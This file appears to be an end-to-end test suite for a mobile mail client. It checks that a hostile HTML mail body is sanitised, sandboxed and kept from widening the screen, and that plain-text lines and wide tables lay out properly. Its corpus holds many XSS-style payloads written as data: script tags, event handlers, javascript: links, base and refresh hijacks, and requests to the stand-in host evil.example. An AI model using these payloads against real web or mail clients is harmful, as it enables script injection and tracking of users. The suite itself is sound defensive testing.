// A mail body is whatever the sender wrote. Served with scripts, handlers,
// hostile links, forms, frames, style sheets aimed at the app and remote
// resources, the details screen must show it inert, inside its frame, on a
// phone-wide screen.
import { describe, expect, test } from 'vitest'
import type { Frame, Page } from 'playwright-core'
import { expectFits360, hidden, screenshot, settle, useHarness, visible } from './harness'
import { expectMailTab, folderEntry, pressBack } from './screens'
import { textToHtml } from '../server/routes/send'

/**
 * Delivers mails through the dev route, opens them on a phone page and checks what the browser
 * then shows, runs and requests. The first test opens a harmless mail before the hostile one, so
 * that the app's computed styles from the one can be the yardstick for the other. The second
 * measures line spacing, column widths and link styles inside the frame. Both go through openMail,
 * which waits for the closing sentence, so each mail sent here has to end with it. A script that
 * ran would leave its mark in __pwned or in localStorage, a request by the word pwned or evil in
 * its address.
 */
const h = useHarness()
const USER = '13800000001'
const SENDER = '13800000004'
/**
 * The request filter at the end of the first test looks for the word evil, and the filter for
 * policy refusals spells out the whole host: a new name here has to be carried into both.
 */
const EVIL = 'http://evil.example'
/**
 * The image is held in the address itself and needs no request, so it is the one src expected to
 * survive in the frame. The check compares its first 22 characters, the prefix up to and including
 * the comma.
 */
const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='
/**
 * No spaces, so a line can't wrap at a word's end: only a forced break keeps this within a phone's
 * width.
 */
const LONG = 'x'.repeat(400)

// Each entry tries one way out; all of them in one body, as a hostile sender would.
const CORPUS: [string, string][] = [
  [
    'script',
    `<script>window.__pwned='script';parent.__pwned='script';top.__pwned='script';alert('script');fetch('${EVIL}/script');localStorage.setItem('pwned','1')</script>`,
  ],
  ['script src', `<script src="${EVIL}/x.js"></script><script src="/pwned/x.js"></script>`],
  [
    'handlers',
    `<img src="x" onerror="top.__pwned='onerror'"><p onclick="top.__pwned='onclick'" onmouseover="top.__pwned='hover'">悬停段落</p><details open ontoggle="top.__pwned='toggle'"><summary>s</summary>d</details><body onload="top.__pwned='onload'">`,
  ],
  ['autofocus', `<input autofocus onfocus="top.__pwned='focus'"><div tabindex="0" autofocus onfocus="top.__pwned='focus2'">f</div>`],
  [
    'svg',
    `<svg onload="top.__pwned='svg'"><script>top.__pwned='svg-script'</script><image href="${EVIL}/svg.png"/><a xlink:href="javascript:top.__pwned='svg-a'"><text y="20">svg</text></a></svg>`,
  ],
  ['math', `<math><mtext><img src="${EVIL}/math.png" onerror="top.__pwned='math'"></mtext></math>`],
  ['javascript link', `<p><a href="javascript:top.__pwned='js-link'">脚本链接</a></p>`],
  ['app link', `<p><a href="/pages/authComponent/login/password" target="_top">应用内链接</a></p>`],
  ['outside link', `<p><a href="${EVIL}/click" target="_top">外部链接</a></p>`],
  [
    'image map',
    `<img src="${PIXEL}" usemap="#m" width="200" height="40" alt="map"><map name="m"><area shape="default" href="${EVIL}/area" alt="区域链接"></map>`,
  ],
  [
    'form',
    `<form action="${EVIL}/form" method="post"><input name="q" value="1"><button type="submit">提交表单</button></form><button formaction="${EVIL}/fa">外部按钮</button>`,
  ],
  [
    'style sheet',
    `<style>body{display:none!important}.title-bar{background:red!important}.details__bar{display:none!important}*{color:red!important}@import url(${EVIL}/x.css);</style>`,
  ],
  ['link', `<link rel="stylesheet" href="${EVIL}/x.css"><link rel="prefetch" href="${EVIL}/prefetch">`],
  ['base', `<base href="${EVIL}/"><a href="relative">相对链接</a><img src="relative.png">`],
  ['refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`],
  [
    'frames',
    `<iframe src="${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.parent.__pwned='srcdoc'</script>"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e">`,
  ],
  [
    'remote images',
    `<img src="${EVIL}/pixel.png"><img src="//evil.example/p2.png"><img src="/pwned/same-origin.png"><img srcset="${EVIL}/s.png 2x"><picture><source srcset="${EVIL}/pic.png"><img src="${PIXEL}" alt="p"></picture>`,
  ],
  [
    'media',
    `<video poster="${EVIL}/poster.png" src="${EVIL}/v.mp4"></video><audio src="${EVIL}/a.mp3" autoplay></audio><input type="image" src="${EVIL}/input.png">`,
  ],
  [
    'css resources',
    `<div style="background:url(${EVIL}/bg.png)">背景</div><div style="background-image:image-set('${EVIL}/set.png' 1x)">集</div><div style="background:u\\72l(${EVIL}/esc.png)">转义</div><table background="${EVIL}/tbg.png"><tr><td background="${EVIL}/td.png">格</td></tr></table>`,
  ],
  ['overlay', `<div style="position:fixed;inset:0;z-index:99999;background:red">覆盖层</div>`],
  [
    'wide',
    `<div style="width:2000px;min-width:2000px">宽块</div><table width="2000"><tr><td nowrap>${LONG}</td></tr></table><pre>${LONG}</pre><p>${LONG}</p><nobr>${LONG}</nobr><img src="${PIXEL}" width="3000" alt="大图"><p style="font-size:400px">字</p><p style="letter-spacing:300px">间距</p>`,
  ],
  ['marquee', `<marquee onstart="top.__pwned='marquee'">跑马灯</marquee>`],
]
/**
 * Only the markup goes in; the labels are for whoever reads the list. The closing sentence stands
 * after every entry, so seeing it also shows that no unclosed tag before it swallowed the rest.
 */
const BODY = `<p>正常的开头。</p>${CORPUS.map(([, html]) => html).join('\n')}<p>正常的结尾。</p>`

/**
 * Reads h.dev when a test calls it, not while the module loads.
 */
const dev = <T = any>(route: string, body: unknown): Promise<T> => h.dev.call<T>(route, body)

/**
 * Layers beneath may still be in the document; the one without aria-hidden is taken as the one on
 * top. As a locator it is looked up anew at each use, so it follows the app from screen to screen.
 */
const top = (page: Page) => page.locator('section.page-layer:not([aria-hidden="true"])')
/**
 * For finding, clicking and waiting inside the body. Code that has to run in the frame's document
 * needs the Frame from bodyFrame instead.
 */
const bodyFrameLocator = (page: Page) => top(page).frameLocator('iframe[title="邮件正文"]')

/**
 * Starts from the mail tab and ends two screens deep, which is why callers press back twice before
 * opening another mail. The row is found by part of its text: a title ending in -12 would also
 * match one ending in -123. The exact level 2 heading then fails the test rather than letting the
 * wrong mail pass.
 */
async function openMail(page: Page, title: string): Promise<void> {
  await folderEntry(page, '收件箱').click()
  await visible(top(page).getByRole('heading', { level: 1, name: '收件箱', exact: true }))
  await top(page).getByRole('button').filter({ hasText: title }).first().click()
  await visible(top(page).getByRole('heading', { level: 2, name: title, exact: true }))
  await hidden(top(page).locator('.details__loading'))
  // This sentence is the last thing in the body, so once it shows, everything before it has been
  // parsed and laid out.
  await visible(bodyFrameLocator(page).getByText('正常的结尾。'))
  await settle(page)
}

/** The app's own look at a few points that a leaking style sheet would change. */
function appLook(page: Page) {
  // Gives plain strings, so two looks can be compared with toEqual. An element that is missing or
  // not rendered gives null, so a bar hidden by a leaking sheet shows up as a difference too.
  return page.evaluate(() => {
    const pick = (sel: string, props: string[]) => {
      // offsetParent is null for an element that is not rendered, which passes over copies in
      // undisplayed layers. The body element has none either, hence its exemption by name.
      const el = Array.from(document.querySelectorAll(sel)).find((e) => (e as HTMLElement).offsetParent !== null || sel === 'body')
      if (!el) return null
      const cs = getComputedStyle(el)
      return Object.fromEntries(props.map((p) => [p, cs.getPropertyValue(p)]))
    }
    return {
      body: pick('body', ['display', 'color', 'background-color']),
      titleBar: pick('.title-bar', ['display', 'background-color', 'color']),
      subject: pick('.details__subject', ['color', 'font-size']),
      footer: pick('.details__bar', ['display', 'background-color']),
      action: pick('.details__action', ['color']),
    }
  })
}

/**
 * Takes only a direct child of the app's page: a frame nested in the mail would have the body's
 * frame as its parent and can't be mistaken for it. Throws when no mail is open, so call it after
 * openMail.
 */
function bodyFrame(page: Page): Frame {
  const f = page.frames().find((fr) => fr !== page.mainFrame() && fr.url() === 'about:srcdoc' && fr.parentFrame() === page.mainFrame())
  if (!f) throw new Error('no mail body frame')
  return f
}

describe('hostile mail body', () => {
  test('nothing in it runs, loads, navigates, restyles the app or widens the screen', async () => {
    // The last five digits of the millisecond clock tell this run's mails from earlier ones; they
    // repeat every 100 seconds. The differing prefixes keep the two mails apart even when both get
    // the same number.
    const plain = `普通邮件-${Date.now() % 100000}`
    const hostile = `恶意邮件-${Date.now() % 100000}`
    await dev('/dev/mail', { fromPhone: SENDER, toPhone: USER, title: plain, content: '<p>正常的开头。</p><p>正常的结尾。</p>' })
    await dev('/dev/mail', { fromPhone: SENDER, toPhone: USER, title: hostile, content: BODY })

    const phone = await h.newPhone('android')
    const { page, context } = phone
    // The one outside address the test clicks itself; phone.opened must later hold this and
    // nothing more.
    phone.allowOutside(`${EVIL}/click`)
    const dialogs: string[] = []
    // Once a page has a dialog listener, Playwright leaves closing the dialog to it. Without the
    // dismiss an alert would block the page and the test would hang instead of reporting the
    // message.
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const navigations: string[] = []
    // Registered before the first load so that no navigation is missed. The prefix lets one list
    // serve two checks: the app's count must not grow, and the frames may only load srcdoc
    // documents.
    page.on('framenavigated', (f) => navigations.push(f === page.mainFrame() ? `main ${f.url()}` : `frame ${f.url()}`))
    await phone.seedToken(await h.tokenFor(USER))
    await page.goto('/')
    await expectMailTab(page)

    // The same screen with a harmless body: the look to compare against.
    await openMail(page, plain)
    const look = await appLook(page)
    // Keeps the later comparison from being empty: were the title bar not found, both looks would
    // hold null and still be equal. White also differs from the red that the hostile sheet asks
    // for.
    expect(look.titleBar?.['background-color']).toBe('rgb(255, 255, 255)')
    await pressBack(page)
    await visible(top(page).getByRole('heading', { level: 1, name: '收件箱', exact: true }))
    await pressBack(page)
    await expectMailTab(page)

    await openMail(page, hostile)
    // Address and count are taken with the mail already open, so the app's own way here is not
    // held against the body.
    const appUrl = page.url()
    const mainNavsBefore = navigations.filter((n) => n.startsWith('main')).length
    const frame = bodyFrame(page)

    // Nothing ran, in the app or in the frame.
    const ran = async () => ({
      app: await page.evaluate(() => [(window as any).__pwned ?? null, localStorage.getItem('pwned')]),
      frame: await frame.evaluate(() => (window as any).__pwned ?? null),
    })
    // Looked at here before any click, and again after the clicks and the hover, since some
    // handlers in the corpus need one of those to fire.
    expect(await ran()).toEqual({ app: [null, null], frame: null })
    expect(dialogs).toEqual([])

    // Only inert markup reached the frame, and the frame itself may run nothing.
    const inside = await frame.evaluate(() => ({
      tags: Array.from(new Set(Array.from(document.body.querySelectorAll('*')).map((e) => e.localName))).sort(),
      handlers: Array.from(document.body.querySelectorAll('*')).flatMap((e) =>
        Array.from(e.attributes)
          .filter((a) => /^on/i.test(a.name))
          .map((a) => a.name),
      ),
      hrefs: Array.from(document.querySelectorAll('a[href]')).map((a) => a.getAttribute('href')),
      srcs: Array.from(document.querySelectorAll('[src]')).map((e) => e.getAttribute('src')!.slice(0, 22)),
      base: document.baseURI,
      positioned: Array.from(document.body.querySelectorAll('*'))
        .filter((e) => getComputedStyle(e).position !== 'static')
        .map((e) => e.localName),
    }))
    // Only what lies under the frame's body element was collected, so a style element in its head
    // does not count. Tags that may stay, such as img and table, are not in this list.
    for (const t of [
      'script',
      'style',
      'form',
      'input',
      'button',
      'iframe',
      'object',
      'embed',
      'svg',
      'math',
      'base',
      'meta',
      'link',
      'area',
      'map',
      'video',
      'audio',
      'source',
      'nobr',
      'marquee',
    ]) {
      expect(inside.tags, `no <${t}> in the body`).not.toContain(t)
    }
    expect(inside.handlers).toEqual([])
    // The corpus also has script, app-path and relative links. Those lose their href but keep
    // their text, which the clicks further down rely on.
    expect(inside.hrefs).toEqual([`${EVIL}/click`])
    // A set, because the inline image occurs in several entries and its count does not matter. One
    // remote or relative src would add a second member.
    expect(new Set(inside.srcs)).toEqual(new Set([PIXEL.slice(0, 22)]))
    // A base element that took effect would make each relative address in the body resolve against
    // the sender's host.
    expect(inside.base).not.toContain('evil.example')
    expect(inside.positioned, 'nothing is lifted over the body or the app').toEqual([])
    // The exact value matters. With allow-same-origin alone, scripts, forms, popups and navigation
    // of the top page stay barred; with allow-scripts beside it, a script in the body could reach
    // into the app and lift its own sandbox.
    expect(await top(page).locator('iframe[title="邮件正文"]').getAttribute('sandbox')).toBe('allow-same-origin')

    // Phone width: neither the app nor the body inside its frame scrolls sideways.
    await expectFits360(page, 'hostile mail body')
    // Kept to be put back below: the second look at the app must be taken at the same size as the
    // first, or a difference could come from the width alone.
    const size = page.viewportSize()!
    await page.setViewportSize({ width: 360, height: size.height })
    await settle(page)
    // The corpus asks for a 2000 px block and a 3000 px image; either one left at its size would
    // push scrollWidth past clientWidth.
    const widths = await frame.evaluate(() => ({ scroll: document.documentElement.scrollWidth, client: document.documentElement.clientWidth }))
    expect(widths.scroll, 'the body fits its frame').toBeLessThanOrEqual(widths.client)
    const box = await top(page).locator('iframe[title="邮件正文"]').boundingBox()
    // The check above would also pass in a frame that had grown with its content: one 3000 px wide
    // holds the image without scrolling. So the frame's right edge is measured against the screen
    // as well.
    expect(box!.x + box!.width).toBeLessThanOrEqual(360)
    await screenshot(page, 'hostile mail body inside')
    await page.setViewportSize(size)
    await settle(page)

    // The app looks as it did: the sheet in the body reached nothing outside its frame.
    expect(await appLook(page)).toEqual(look)
    await visible(top(page).getByRole('button', { name: '删除邮件', exact: true }))

    // Links: those the sanitiser emptied do nothing; an outside one opens outside, never in the app.
    const links = bodyFrameLocator(page)
    // Found by text, not by role: an a element without href is no longer a link to the
    // accessibility tree. What the clicks must not cause is checked after the last of them.
    for (const name of ['脚本链接', '应用内链接', '相对链接']) await links.getByText(name, { exact: true }).click()
    // The paragraph came with a hover and a click handler, so both are tried.
    await links.getByText('悬停段落', { exact: true }).hover()
    await links.getByText('悬停段落', { exact: true }).click()
    // The wait starts before the click and is awaited after it; started later, it could miss a
    // page that opens at once.
    const popup = context.waitForEvent('page')
    await links.getByRole('link', { name: '外部链接' }).click()
    await (await popup).close()
    await expect.poll(() => phone.opened).toEqual([`${EVIL}/click`])
    await settle(page)
    expect(page.url(), 'the app stayed where it was').toBe(appUrl)
    expect(navigations.filter((n) => n.startsWith('main')).length, 'no navigation of the app').toBe(mainNavsBefore)
    // The srcdoc loads are the app filling the frame, for the harmless mail as well as this one.
    // Any other address means that a link, form or refresh moved the frame.
    expect(
      navigations.filter((n) => n.startsWith('frame') && n !== 'frame about:srcdoc'),
      'the body frame never left its document',
    ).toEqual([])
    await visible(top(page).getByRole('heading', { level: 2, name: hostile, exact: true }))
    expect(await ran()).toEqual({ app: [null, null], frame: null })
    expect(dialogs).toEqual([])

    // Nothing was fetched for the body, from any host.
    const forBody = phone.requests.map((r) => r.url()).filter((u) => /pwned|evil/.test(u))
    // Addresses on the app's own host that contain pwned count too; a look at foreign hosts alone
    // would miss them.
    expect(forBody).toEqual([])
    expect(phone.foreign).toEqual([])
    // Behind the sanitiser the page's policy refused the sender's handlers and base while the body was taken apart; nothing else.
    expect(phone.cspViolations.filter((v) => !/inline event handler|base URI to 'http:\/\/evil\.example\/'/.test(v))).toEqual([])
    // Emptied in place, so that whoever else holds this array no longer finds the refusals just
    // accounted for.
    phone.cspViolations.length = 0
  })

  test('a plain-text body reads as lines, a wide table scrolls inside the body, an emptied link reads as text', async () => {
    const title = `排版邮件-${Date.now() % 100000}`
    // Eight cells per row, each with the text and a number from 1 to 8. Eight columns of readable
    // width can't fit in 360 px, so the table has to scroll.
    const cells = (t: string) => `<tr>${Array.from({ length: 8 }, (_, i) => `<td>${t}${i + 1}</td>`).join('')}</tr>`
    const table = `<table border="1">${cells('2024-05-01')}${cells('示例市人民法院')}</table>`
    // textToHtml comes from the server's send route, so the test follows whatever markup that
    // makes of plain text. The emptied link stands before the real one, and the measuring code
    // below relies on that order.
    const content = `${textToHtml('第一行\n第二行')}${table}<p><a href="javascript:void(0)">空链接</a><a href="https://example.org/x">真链接</a></p>${textToHtml('正常的结尾。')}`
    await dev('/dev/mail', { fromPhone: SENDER, toPhone: USER, title, content })
    const lines = `纯文本-${Date.now() % 100000}`
    await dev('/dev/mail', { fromPhone: SENDER, toPhone: USER, title: lines, content: textToHtml('第一行\n第二行\n\n正常的结尾。') })

    const phone = await h.newPhone('android')
    const { page } = phone
    await page.setViewportSize({ width: 360, height: 740 })
    await phone.seedToken(await h.tokenFor(USER))
    await page.goto('/')
    await expectMailTab(page)

    // Lines as the sender typed them: one line height apart, not a paragraph gap.
    await openMail(page, lines)
    // Expects one paragraph per line: the first two are the typed lines, the third is the blank
    // one. The step runs from top to top, so any margin between the paragraphs is part of it.
    const spacing = await bodyFrame(page).evaluate(() => {
      const ps = Array.from(document.querySelectorAll('p'))
      const fontSize = parseFloat(getComputedStyle(ps[0]).fontSize)
      return {
        step: ps[1].getBoundingClientRect().top - ps[0].getBoundingClientRect().top,
        lineHeight: parseFloat(getComputedStyle(ps[0]).lineHeight),
        fontSize,
        blank: ps[2].getBoundingClientRect().height,
      }
    })
    // With 0 digits, toBeCloseTo allows a difference of less than half a pixel. A line height of
    // "normal" would parse to NaN and fail here.
    expect(spacing.step).toBeCloseTo(spacing.lineHeight, 0)
    // Holds the line height itself in check: at a 16 px font, the step must stay below 32 px.
    expect(spacing.step).toBeLessThan(2 * spacing.fontSize)
    // An empty paragraph collapses to no height unless something holds it open, and the sender's
    // blank line would be lost.
    expect(spacing.blank, 'an empty line still shows').toBeGreaterThan(spacing.fontSize)
    await pressBack(page)
    await visible(top(page).getByRole('heading', { level: 1, name: '收件箱', exact: true }))
    await pressBack(page)
    await expectMailTab(page)

    await openMail(page, title)
    const frame = bodyFrame(page)
    const look = await frame.evaluate(() => {
      // The element directly around the table is expected to be the one that scrolls.
      const box = document.querySelector('table')!.parentElement!
      const cellWidths = Array.from(document.querySelectorAll('tr:first-child td')).map((td) => td.getBoundingClientRect().width)
      const style = (el: Element) => ({ color: getComputedStyle(el).color, line: getComputedStyle(el).textDecorationLine })
      const [empty, real] = Array.from(document.querySelectorAll('a'))
      return {
        narrowest: Math.min(...cellWidths),
        boxScrolls: box.scrollWidth > box.clientWidth,
        boxOverflow: getComputedStyle(box).overflowX,
        page: { scroll: document.documentElement.scrollWidth, client: document.documentElement.clientWidth },
        empty: style(empty),
        real: style(real),
        text: style(document.body),
      }
    })
    // Eight columns of more than 60 px make over 480 px, so at 360 px the next checks can only
    // hold if the box around the table takes up the excess.
    expect(look.narrowest, 'no column squeezed to a character or two').toBeGreaterThan(60)
    expect(look.boxScrolls).toBe(true)
    expect(look.boxOverflow).toBe('auto')
    expect(look.page.scroll, 'the body itself still fits its frame').toBeLessThanOrEqual(look.page.client)
    // Same colour as the text and no underline, so nothing invites a tap that would do nothing.
    expect(look.empty).toEqual({ color: look.text.color, line: 'none' })
    expect(look.real.color).not.toBe(look.text.color)
    await expectFits360(page, 'wide table mail body')
    await screenshot(page, 'mail body with a wide table')
  })
})
